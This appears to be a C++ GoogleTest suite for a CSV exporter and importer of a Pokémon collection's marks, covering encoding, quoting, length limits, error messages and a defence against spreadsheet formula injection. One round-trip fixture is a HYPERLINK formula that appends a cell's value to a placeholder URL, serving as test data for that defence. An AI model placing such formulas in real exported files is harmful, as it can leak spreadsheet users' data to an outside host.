/*
 * Checks the CSV file of a collection's marks in both directions. MarksCsv writes entries, whose
 * texts are Windows-1252 bytes, as UTF-8 rows under a fixed header; ReadMarksCsv gives back either
 * all rows, each with its line, or one TMarksCsvError with a line and a reason. Tables of cases
 * pin down the writer, the reader and the refusals apart from each other, and a round trip then
 * joins them. The last test covers the quote mark before texts that a spreadsheet would run, which
 * the writer adds and the reader takes away.
 */
#include "data/MarksCsv.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "data/RecordChanges.h"

namespace {

// The writer ends its lines with a carriage return and a line feed; the reader takes a line feed
// alone as well.
const std::string Header = "Number,Name,Seen,Caught,Notes\r\n";

// Name and notes are given as the record holds them, one byte for each character: "Pok\xE9mon" has
// seven.
TCollectionEntry Entry(uint16_t number, const std::string& name, bool seen, bool caught,
                       const std::string& notes) {
    TCollectionEntry entry;
    entry.Number = number;
    entry.Name = name;
    entry.Seen = seen;
    entry.Caught = caught;
    entry.Notes = notes;
    return entry;
}

// The rows of a file that must be read, or the refusal when it is not.
std::vector<TMarksRow> RowsOf(const std::string& csv) {
    const auto read = ReadMarksCsv(csv);
    if (const auto* error = std::get_if<TMarksCsvError>(&read)) {
        // ADD_FAILURE marks the test as failed but does not leave it, so an empty list is returned
        // and the caller must cope with that.
        ADD_FAILURE() << "refused at line " << error->Line << ": " << error->Reason << "\n" << csv;
        return {};
    }
    return std::get<std::vector<TMarksRow>>(read);
}

// The fields of a TMarksRow in a form the tests can compare and print. The default comparison
// takes all the fields, the line number included, so a row read from the wrong line fails too.
struct TRow {
    int line;
    uint16_t number;
    std::string name;
    bool seen;
    bool caught;
    std::string notes;

    friend bool operator==(const TRow&, const TRow&) = default;
    // GoogleTest uses this to print the rows of a failed comparison. The two flags stand side by
    // side: 10 is seen but not caught.
    friend std::ostream& operator<<(std::ostream& out, const TRow& row) {
        return out << "line " << row.line << ": " << row.number << " [" << row.name << "] "
                   << row.seen << row.caught << " [" << row.notes << "]";
    }
};

std::vector<TRow> Plain(const std::vector<TMarksRow>& rows) {
    std::vector<TRow> plain;
    for (const TMarksRow& row : rows) {
        plain.push_back({row.Line, row.Number, row.Name, row.Seen, row.Caught, row.Notes});
    }
    return plain;
}

// For texts of more than one byte, such as a line break of two or a letter in UTF-8, which the
// constructor of std::string cannot repeat.
std::string Repeated(const std::string& text, int count) {
    std::string repeated;
    for (int i = 0; i < count; ++i) {
        repeated += text;
    }
    return repeated;
}

}  // namespace

TEST(MarksCsv, WritesARowPerEntryInUtf8QuotingWhatNeedsIt) {
    // A comma, a quote mark, a carriage return or a line feed puts a field in quotes, and quote
    // marks inside it are doubled; spaces at the ends do not. Letters past ASCII grow: the byte E9
    // becomes C3 A9, and 80, the euro sign, becomes E2 82 AC. 65535 is the highest number the
    // field can hold.
    const struct {
        TCollectionEntry entry;
        std::string row;
    } cases[] = {
        {Entry(1, "Bulbasaur", false, false, ""), "1,Bulbasaur,0,0,"},
        {Entry(25, "Pikachu", true, false, "At dusk"), "25,Pikachu,1,0,At dusk"},
        {Entry(150, "Mewtwo", true, true, "Cave"), "150,Mewtwo,1,1,Cave"},
        {Entry(65535, "Nobody", false, true, ""), "65535,Nobody,0,1,"},
        {Entry(122, "Mr. Mime", false, false, "a, b"), "122,Mr. Mime,0,0,\"a, b\""},
        {Entry(7, "Say \"hi\"", false, false, "\"x\""), "7,\"Say \"\"hi\"\"\",0,0,\"\"\"x\"\"\""},
        {Entry(8, "Wartortle", false, false, "one\r\ntwo"), "8,Wartortle,0,0,\"one\r\ntwo\""},
        {Entry(9, "Blastoise", false, false, "lone\nfeed"), "9,Blastoise,0,0,\"lone\nfeed\""},
        {Entry(10, "Caterpie", false, false, "lone\rreturn"), "10,Caterpie,0,0,\"lone\rreturn\""},
        {Entry(11, "Pok\xE9mon", false, false, "5 \x80"), "11,Pok\xC3\xA9mon,0,0,5 \xE2\x82\xAC"},
        {Entry(12, "Metapod", false, false, " spaces "), "12,Metapod,0,0, spaces "},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(MarksCsv({c.entry}), Header + c.row + "\r\n") << c.row;
    }
    // No entries still give the header, which the reader takes as a file without rows.
    EXPECT_EQ(MarksCsv({}), Header);
    EXPECT_EQ(
        MarksCsv({Entry(2, "Ivysaur", true, false, ""), Entry(1, "Bulbasaur", false, false, "")}),
        Header + "2,Ivysaur,1,0,\r\n1,Bulbasaur,0,0,\r\n");  // in the entries' order
}

TEST(MarksCsv, ReadsRowsWithTheirLinesAndRecordTexts) {
    // Without a line break, unlike Header, so that a case can choose the one that follows or have
    // none.
    const std::string header = "Number,Name,Seen,Caught,Notes";
    const std::string e = "\xC3\xA9";            // é
    const std::string euro = "\xE2\x82\xAC";     // €
    const std::string snowman = "\xE2\x98\x83";  // ☃, outside Windows-1252
    // The limit of 70 counts the characters of the record, not the bytes of the file: 70 times é
    // is 140 bytes in UTF-8 and still fits. A line break counts as it is written, so 68 letters
    // with a carriage return and a line feed make 70, as do 69 with a line feed. The quote mark in
    // front goes before the count, so 71 characters that begin with one fit too, and only one is
    // taken away. A byte order mark before the header is skipped, and leading zeros in a number
    // are allowed.
    const struct {
        std::string csv;
        std::vector<TRow> rows;
    } cases[] = {
        {header, {}},
        {header + "\r\n", {}},
        {header + "\n", {}},
        {"\xEF\xBB\xBF" + header + "\r\n1,Bulbasaur,0,0,\r\n", {{2, 1, "Bulbasaur", 0, 0, ""}}},
        {header + "\r\n25,Pikachu,1,0,At dusk", {{2, 25, "Pikachu", 1, 0, "At dusk"}}},
        {header + "\n25,Pikachu,1,1,x\n26,Raichu,0,1,\n",
         {{2, 25, "Pikachu", 1, 1, "x"}, {3, 26, "Raichu", 0, 1, ""}}},
        {header + "\r\n007,Squirtle,0,0,\r\n0,Zero,0,0,\r\n65535,Top,0,0,\r\n",
         {{2, 7, "Squirtle", 0, 0, ""}, {3, 0, "Zero", 0, 0, ""}, {4, 65535, "Top", 0, 0, ""}}},
        // Quoted fields, doubled quotes, line breaks inside them
        {header + "\r\n\"122\",\"Mr. Mime\",\"0\",\"1\",\"a, \"\"b\"\"\"\r\n",
         {{2, 122, "Mr. Mime", 0, 1, "a, \"b\""}}},
        {header + "\r\n1,A,0,0,\"one\r\ntwo\"\r\n2,B,0,0,\"x\ny\nz\"\n3,C,0,0,\r\n",
         {{2, 1, "A", 0, 0, "one\r\ntwo"}, {4, 2, "B", 0, 0, "x\ny\nz"}, {7, 3, "C", 0, 0, ""}}},
        {header + "\r\n1,A,0,0,\"lone\rreturn\"", {{2, 1, "A", 0, 0, "lone\rreturn"}}},
        {header + "\r\n1,A,0,0,\"\r\n\"", {{2, 1, "A", 0, 0, "\r\n"}}},
        {header + "\r\n1,,0,0,\"\"", {{2, 1, "", 0, 0, ""}}},
        // UTF-8 to Windows-1252; a name the code page cannot hold matches no record name
        {header + "\r\n1,Pok" + e + "mon,0,0,5 " + euro, {{2, 1, "Pok\xE9mon", 0, 0, "5 \x80"}}},
        {header + "\r\n1,Snow" + snowman + ",0,0,", {{2, 1, "Snow?", 0, 0, ""}}},
        // The notes as long as the record holds: 70 characters, each line break as many as
        // the file writes it with
        {header + "\r\n1,A,0,0," + std::string(70, 'n'), {{2, 1, "A", 0, 0, std::string(70, 'n')}}},
        {header + "\r\n1,A,0,0,\"" + std::string(68, 'n') + "\r\n\"",
         {{2, 1, "A", 0, 0, std::string(68, 'n') + "\r\n"}}},
        {header + "\r\n1,A,0,0,\"" + Repeated("\n", 70) + "\"",
         {{2, 1, "A", 0, 0, Repeated("\n", 70)}}},
        {header + "\r\n1,A,0,0,\"" + std::string(69, 'n') + "\n\"",
         {{2, 1, "A", 0, 0, std::string(69, 'n') + "\n"}}},
        // One quote mark before a name or notes is taken away: the writer puts it before a
        // text a spreadsheet would run as a formula.
        {header + "\r\n1,'=Bulbasaur,0,0,\"'=HYPERLINK(\"\"x\"\")\"",
         {{2, 1, "=Bulbasaur", 0, 0, "=HYPERLINK(\"x\")"}}},
        {header + "\r\n1,''quoted',0,0,'" + std::string(70, 'n'),
         {{2, 1, "'quoted'", 0, 0, std::string(70, 'n')}}},
        {header + "\r\n1,A',0,0,\"'\"", {{2, 1, "A'", 0, 0, ""}}},
        {header + "\r\n1,A,0,0,\"" + Repeated("\r\n", 35) + "\"",
         {{2, 1, "A", 0, 0, Repeated("\r\n", 35)}}},
        {header + "\r\n1,A,0,0," + Repeated(e, 70), {{2, 1, "A", 0, 0, std::string(70, '\xE9')}}},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(Plain(RowsOf(c.csv)), c.rows) << c.csv;
    }
}

TEST(MarksCsv, RefusesAWholeFileWithTheLineAndTheReason) {
    const std::string rows = Header + "1,Bulbasaur,1,0,fine\r\n";  // line 2 is good
    const std::string snowman = "\xE2\x98\x83";                    // ☃, outside Windows-1252
    // A blank line is a row with one empty field and is refused, even at the end. Numbers are
    // digits only, with no sign, space or point, and one too large for any integer type gets the
    // same reason as 65536. Flags are exactly one character. A character outside Windows-1252 is
    // refused in the notes, which would lose it, though a name with one is read with a question
    // mark. The bytes C0 80 are a longer form of zero and ED A0 80 is half of a surrogate pair;
    // neither is valid UTF-8.
    const struct {
        std::string csv;
        int line;
        // Compared as a whole, so a change to the wording of a message has to be made here too.
        std::string reason;
    } cases[] = {
        // The header
        {"", 1, "the first line must be Number,Name,Seen,Caught,Notes"},
        {"\r\n", 1, "the first line must be Number,Name,Seen,Caught,Notes"},
        {"number,name,seen,caught,notes\r\n", 1,
         "the first line must be Number,Name,Seen,Caught,Notes"},
        {"Number,Name,Seen,Caught\r\n", 1, "the first line must be Number,Name,Seen,Caught,Notes"},
        {"Number,Name,Seen,Caught,Notes,More\r\n", 1,
         "the first line must be Number,Name,Seen,Caught,Notes"},
        {"Number;Name;Seen;Caught;Notes\r\n", 1,
         "the first line must be Number,Name,Seen,Caught,Notes"},
        {"1,Bulbasaur,0,0,\r\n", 1, "the first line must be Number,Name,Seen,Caught,Notes"},
        // Quoting
        {rows + "2,\"Ivy\"saur,0,0,\r\n", 3, "text after the closing quote of a field"},
        {rows + "2,\"Ivysaur\" ,0,0,\r\n", 3, "text after the closing quote of a field"},
        {rows + "2,Ivysaur,0,0,\"open\r\nstill\r\n", 3, "a quoted field is not closed"},
        {rows + "2,Ivysaur,0,0,\"", 3, "a quoted field is not closed"},
        {rows + "2,Ivy\"saur,0,0,\r\n", 3, "a quote inside a field that does not begin with one"},
        {rows + "2,Ivysaur,0,0,a\rb\r\n", 3,
         "a carriage return without a line feed outside quotes"},
        {rows + "2,Ivysaur,0,0,\r", 3, "a carriage return without a line feed outside quotes"},
        {rows + "2,Ivysaur,0,0,\"a\r\nb\"x\r\n", 4, "text after the closing quote of a field"},
        // Fields
        {rows + "2,Ivysaur,0,0\r\n", 3, "a row needs 5 fields, this one has 4"},
        {rows + "2,Ivysaur,0,0,,\r\n", 3, "a row needs 5 fields, this one has 6"},
        {rows + "\r\n", 3, "a row needs 5 fields, this one has 1"},
        {rows + "\r\n\r\n", 3, "a row needs 5 fields, this one has 1"},
        {rows + "2,Ivysaur,0,0,\r\n\r\n3,Venusaur,0,0,\r\n", 4,
         "a row needs 5 fields, this one has 1"},
        // Numbers
        {rows + ",Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + "-1,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + "+2,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + "65536,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + "99999999999999999999,Ivysaur,0,0,\r\n", 3,
         "the number must be a whole number from 0 to 65535"},
        {rows + "2.0,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + " 2,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        {rows + "two,Ivysaur,0,0,\r\n", 3, "the number must be a whole number from 0 to 65535"},
        // Flags
        {rows + "2,Ivysaur,2,0,\r\n", 3, "Seen must be 0 or 1"},
        {rows + "2,Ivysaur,,0,\r\n", 3, "Seen must be 0 or 1"},
        {rows + "2,Ivysaur,yes,0,\r\n", 3, "Seen must be 0 or 1"},
        {rows + "2,Ivysaur,0,01,\r\n", 3, "Caught must be 0 or 1"},
        {rows + "2,Ivysaur,0,1 ,\r\n", 3, "Caught must be 0 or 1"},
        {rows + "2,Ivysaur,0,-1,\r\n", 3, "Caught must be 0 or 1"},
        // Notes the record cannot hold
        {rows + "2,Ivysaur,0,0," + std::string(71, 'n') + "\r\n", 3,
         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
         "line feed take two)"},
        {rows + "2,Ivysaur,0,0,\"" + std::string(69, 'n') + "\r\n\"\r\n", 3,
         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
         "line feed take two)"},
        {rows + "2,Ivysaur,0,0,\"" + Repeated("\r\n", 36) + "\"\r\n", 3,
         "the notes take 72 characters, more than the 70 a record holds (a carriage return and a "
         "line feed take two)"},
        {rows + "2,Ivysaur,0,0,\"a\nb\"\r\n3,Venusaur,0,0," + Repeated("\xC3\xA9", 71) + "\r\n", 5,
         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
         "line feed take two)"},
        {rows + "2,Ivysaur,0,0,snow " + snowman + "\r\n", 3,
         "the notes hold " + snowman + " (U+2603), which a record cannot keep"},
        {rows + "2,Ivysaur,0,0,\xF0\x9F\x98\x80\r\n", 3,
         "the notes hold \xF0\x9F\x98\x80 (U+1F600), which a record cannot keep"},
        // Bytes that are no UTF-8
        {rows + "2,Ivysaur,0,0,caf\xE9\r\n", 3, "bytes that are not UTF-8 text"},
        {rows + "2,Ivy\xFFsaur,0,0,\r\n", 3, "bytes that are not UTF-8 text"},
        {rows + "2,Ivysaur,0,0,\"a\r\n\xC0\x80\"\r\n", 4, "bytes that are not UTF-8 text"},
        {rows + "2,Ivysaur,0,0,\xED\xA0\x80\r\n", 3, "bytes that are not UTF-8 text"},
        {rows + "2,Ivysaur,0,0,\xE2\x82", 3, "bytes that are not UTF-8 text"},
        {"Number,Name,Seen,Caught,Notes\xA0\r\n", 1, "bytes that are not UTF-8 text"},
    };
    for (const auto& c : cases) {
        const auto read = ReadMarksCsv(c.csv);
        const auto* error = std::get_if<TMarksCsvError>(&read);
        // Null means that the file was read, so the test has to stop here, before the error is
        // used.
        ASSERT_NE(error, nullptr) << c.csv;
        EXPECT_EQ(error->Line, c.line) << c.csv;
        EXPECT_EQ(error->Reason, c.reason) << c.csv;
    }
}

// What the file writes is what it reads back: names and notes of every Windows-1252 byte,
// line breaks of every kind, quotes, commas, and texts a spreadsheet would take for formulas.
TEST(MarksCsv, ReadsBackWhatItWrites) {
    // The same number and name may come twice, and both rows are kept in their order. "'" with 69
    // letters fills the record's 70 characters; the writer's extra quote mark makes 71 in the
    // file, and the reader must remove it before it counts.
    std::vector<TCollectionEntry> entries = {
        Entry(1, "Bulbasaur", false, false, ""),
        Entry(25, "Pikachu", true, false, "Caught at dusk\r\nin the forest"),
        Entry(25, "Pikachu", true, true, "the \"second\", of two"),
        Entry(122, "Mr. Mime", false, true, "\r\n\r\n"),
        Entry(65535, "N,a\"m\re\n", true, true, "\r"),
        Entry(0, "", false, false, std::string(70, 'x')),
        Entry(2, "Ivysaur", true, false, "a line feed\nalone, as a data file made elsewhere has"),
        Entry(3, "Venusaur", false, false, std::string(70, '\n')),
        Entry(4, "=Charmander", false, false, "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"),
        Entry(5, "+Charmeleon", false, false, "-1"),
        Entry(6, "@Charizard", false, false, "\tTab"),
        Entry(7, "'Squirtle", false, false, "\rreturn"),
        Entry(8, "''Wartortle", false, false, "'" + std::string(69, 'q')),
    };
    // Goes through the bytes 1 to 255 in steps of 70, as many as the notes hold: 1 to 70, 71 to
    // 140, 141 to 210 and 211 to 255. Among them are the five that Windows-1252 leaves without a
    // character, such as 0x81, and these must come back unchanged too. The first 15 of each step
    // also serve as the name.
    for (int byte = 1; byte < 256; byte += 70) {
        std::string text;
        // An int, as a counter of one byte could not reach the end at 256.
        for (int c = byte; c < std::min(byte + 70, 256); ++c) {
            text += static_cast<char>(c);
        }
        entries.push_back(
            Entry(static_cast<uint16_t>(byte), text.substr(0, 15), false, false, text));
    }
    const std::vector<TMarksRow> rows = RowsOf(MarksCsv(entries));
    // Stops the test when rows are missing, also after a refusal, where RowsOf gives none; the
    // loop below indexes both lists by the same number.
    ASSERT_EQ(rows.size(), entries.size());
    std::vector<TCollectionEntry> readBack;
    for (const TMarksRow& row : rows) {
        readBack.push_back(Entry(row.Number, row.Name, row.Seen, row.Caught, row.Notes));
    }
    for (size_t i = 0; i < entries.size(); ++i) {
        EXPECT_EQ(readBack[i].Number, entries[i].Number) << i;
        EXPECT_EQ(readBack[i].Name, entries[i].Name) << i;
        EXPECT_EQ(readBack[i].Seen, entries[i].Seen) << i;
        EXPECT_EQ(readBack[i].Caught, entries[i].Caught) << i;
        EXPECT_EQ(readBack[i].Notes, entries[i].Notes) << i;
    }
    // Writing what was read gives the same bytes, so quote marks do not pile up when a file goes
    // back and forth.
    EXPECT_EQ(MarksCsv(readBack), MarksCsv(entries));
}

// Names and notes that a spreadsheet would run as formulas are written after a quote mark, and
// so are those that begin with one; the quote mark shows in the cell instead.
TEST(MarksCsv, WritesNoCellThatASpreadsheetRuns) {
    // The first character decides: "x=1" stays as it is. A text that begins with a quote mark gets
    // a second one, because the reader takes one away and would otherwise eat the text's own. For
    // "\rx" the added mark stands inside the CSV quotes, as it is part of the field and not of the
    // quoting.
    const struct {
        std::string text;
        std::string field;
    } cases[] = {
        {"=1+1", "'=1+1"}, {"+1", "'+1"},       {"-1", "'-1"}, {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},   {"\rx", "\"'\rx\""}, {"'x", "''x"}, {"x=1", "x=1"},
        {"", ""},
    };
    for (const auto& c : cases) {
        // The same text is both name and notes, so the two fields must follow one rule.
        EXPECT_EQ(MarksCsv({Entry(1, c.text, false, false, c.text)}),
                  Header + "1," + c.field + ",0,0," + c.field + "\r\n")
            << c.text;
    }
}
